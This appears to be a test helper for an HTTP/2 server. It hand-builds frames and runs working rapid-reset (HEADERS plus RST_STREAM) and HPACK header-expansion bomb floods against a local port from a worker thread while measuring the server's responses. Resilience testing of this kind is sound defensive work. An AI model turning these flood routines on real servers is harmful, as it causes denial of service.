// Hand-written HTTP/2 frames, and attacks made of them that run in a worker thread of their own,
// so that the test's own requests, measured meanwhile, do not wait behind the attackers' loops.
import net from 'node:net';
import { isMainThread, parentPort, Worker, workerData } from 'node:worker_threads';

export const PREFACE = Buffer.from('PRI * HTTP/2.0\r\n\r\nSM\r\n\r\n');
export const T = { DATA: 0, HEADERS: 1, RST_STREAM: 3, SETTINGS: 4, PING: 6, GOAWAY: 7, WINDOW_UPDATE: 8, CONTINUATION: 9 };
export const END_STREAM = 1;
export const END_HEADERS = 4;

export function frame(type, flags, stream, payload = Buffer.alloc(0)) {
  const head = Buffer.alloc(9);
  head.writeUIntBE(payload.length, 0, 3);
  head[3] = type;
  head[4] = flags;
  head.writeUInt32BE(stream, 5);
  return Buffer.concat([head, payload]);
}

// HPACK integer with an n-bit prefix (RFC 7541 section 5.1).
export function hpackInt(value, bits, first = 0) {
  const max = (1 << bits) - 1;
  if (value < max) return [first | value];
  const out = [first | max];
  value -= max;
  while (value >= 128) {
    out.push((value % 128) + 128);
    value = Math.floor(value / 128);
  }
  out.push(value);
  return out;
}

// A literal field with a new name; `indexed`: with incremental indexing (it enters the table).
export function literal(name, value, indexed = false) {
  return Buffer.concat([Buffer.from([indexed ? 0x40 : 0, ...hpackInt(name.length, 7)]), Buffer.from(name),
    Buffer.from(hpackInt(value.length, 7)), Buffer.from(value)]);
}

// GET `path` over http (static entries 2 and 6), with the given fields.
export const getHead = (path, fields = {}) => Buffer.concat([Buffer.from([0x82, 0x86]), literal(':path', path),
  literal(':authority', 'localhost'), ...Object.entries(fields).map(([n, v]) => literal(n, v))]);

// The frames of one round of an attack from stream `first` on: { data, streams }.
const ATTACKS = {
  // HEADERS, then RST_STREAM CANCEL at once, 50 streams a round.
  reset: ({ path, fields }) => {
    const head = getHead(path, fields);
    const cancel = Buffer.from([0, 0, 0, 8]);
    return (first) => {
      const frames = [];
      for (let i = 0; i < 50; i++) {
        const id = first + 2 * i;
        frames.push(frame(T.HEADERS, END_HEADERS | END_STREAM, id, head), frame(T.RST_STREAM, 0, id, cancel));
      }
      return { data: Buffer.concat(frames), streams: 50 };
    };
  },
  // One 4 000-byte field enters the header table; each request names it 4 000 times (index 62,
  // the newest entry): about 4 KB on the wire, 16 MB of fields. 20 requests a round.
  bomb: () => {
    const refs = Buffer.alloc(4000, 0xbe);
    const first = Buffer.concat([getHead('/health'), literal('x-bomb', 'b'.repeat(4000), true), refs]);
    const later = Buffer.concat([getHead('/health'), refs]);
    return (stream) => {
      const frames = [];
      for (let i = 0; i < 20; i++) {
        const id = stream + 2 * i;
        frames.push(frame(T.HEADERS, END_HEADERS | END_STREAM, id, id === 1 ? first : later));
      }
      return { data: Buffer.concat(frames), streams: 20 };
    };
  },
};

export const bombRound = (first) => ATTACKS.bomb()(first).data;

// Runs attack `kind` from `clients` connections to `port` for `ms`; each client connects again
// when the server ends its connection. Resolves with { connections, streams }: how many were
// opened and sent.
export function attack(port, kind, { clients, ms, ...options }) {
  return new Promise((resolve, reject) => {
    const worker = new Worker(new URL(import.meta.url), { workerData: { port, kind, clients, ms, options } });
    worker.once('message', resolve);
    worker.once('error', reject);
  });
}

function run({ port, kind, clients, ms, options }) {
  const round = ATTACKS[kind](options);
  const until = Date.now() + ms;
  let sent = 0;
  let connections = 0;
  const one = () => new Promise((resolve) => {
    connections++;
    const socket = net.connect(port, '127.0.0.1');
    socket.on('error', () => {});
    // A GOAWAY ends the connection at once: the next one starts without waiting for the server
    // to close this one.
    let input = Buffer.alloc(0);
    socket.on('data', (chunk) => {
      input = Buffer.concat([input, chunk]);
      while (input.length >= 9 && input.length >= 9 + input.readUIntBE(0, 3)) {
        if (input[3] === T.GOAWAY) socket.destroy();
        input = input.subarray(9 + input.readUIntBE(0, 3));
      }
    });
    socket.on('close', resolve);
    let stream = 1;
    // A round at a time, letting the answers in between.
    const pump = () => {
      if (socket.destroyed) return;
      if (Date.now() >= until) return void socket.destroy();
      const bytes = round(stream);
      stream += 2 * bytes.streams;
      sent += bytes.streams;
      if (socket.write(bytes.data)) setImmediate(pump);
      else socket.once('drain', pump);
    };
    socket.once('connect', () => {
      socket.write(Buffer.concat([PREFACE, frame(T.SETTINGS, 0, 0)]));
      pump();
    });
  });
  const client = async () => {
    while (Date.now() < until) await one();
  };
  return Promise.all(Array.from({ length: clients }, client)).then(() => ({ connections, streams: sent }));
}

if (!isMainThread && workerData?.kind) run(workerData).then((sent) => parentPort.postMessage(sent));
